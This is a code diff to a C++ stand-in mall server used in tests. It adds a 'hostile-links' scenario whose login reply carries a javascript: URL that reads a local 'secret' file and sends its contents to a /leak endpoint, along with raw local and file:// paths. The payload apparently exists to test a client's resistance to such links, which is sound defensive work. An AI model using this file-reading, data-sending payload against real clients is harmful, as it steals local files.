@@ -95,6 +95,11 @@ const std::set<std::string>& StandInMall::KnownScenarios()
         "refuse-cart",     // every cart change is refused with a two-line "##" message
         "http-error",      // every POST answers 500
         "slow-post",       // every POST is held back until the mall stops (at most 60 seconds)
+        // The login reply's banner link and notice addresses try to read the
+        // file "secret" of the data folder and send it to /leak: the banner
+        // link and the second notice are scripts that do, the first notice
+        // is that file's local path, the third a file address of it.
+        "hostile-links",
     };
     return names;
 }
@@ -302,7 +307,16 @@ std::string StandInMall::loginReply() const
 {
     const MallReplyWriter::User user{m_options.user, "1001", "김온누리", m_catalogue.userGroup(),
                                      m_catalogue.userArea(), "온누리약국", m_options.user + "@example.com"};
-    return MallReplyWriter::LoginReply(user, m_catalogue.hubGoods(), base(), !scenario("no-result-msg"));
+    MallReplyWriter::Links links = MallReplyWriter::MallLinks(base());
+    if (scenario("hostile-links")) {
+        const std::string secret = std::filesystem::absolute(m_options.dataDir / "secret").string();
+        // Reads the file as a page's script would and sends what it read.
+        const std::string leak = "javascript:(function(){var r=new XMLHttpRequest();r.open('GET','file://" + secret
+            + "',false);r.send();new Image().src='" + base() + "/leak?d='+encodeURIComponent(r.responseText);})()";
+        links.bannerUrl = leak;
+        links.noticeUrls = {secret, leak, "file://" + secret};
+    }
+    return MallReplyWriter::LoginReply(user, m_catalogue.hubGoods(), links, !scenario("no-result-msg"));
 }
 
 void StandInMall::cartCall(const httplib::Request& request, httplib::Response& response)
